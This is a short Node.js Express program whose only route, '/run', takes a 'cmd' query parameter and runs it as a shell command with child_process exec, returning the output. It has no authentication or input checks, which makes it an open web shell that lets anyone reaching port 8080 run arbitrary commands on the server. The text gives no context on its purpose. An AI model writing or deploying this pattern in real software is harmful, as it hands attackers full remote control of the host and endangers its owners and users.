const express = require('express');
const { exec } = require('child_process');
const app = express();
app.get('/run', (req, res) => {
  const cmd = req.query.cmd;
  exec(cmd, (err, out) => res.send(out));
});
app.listen(8080);
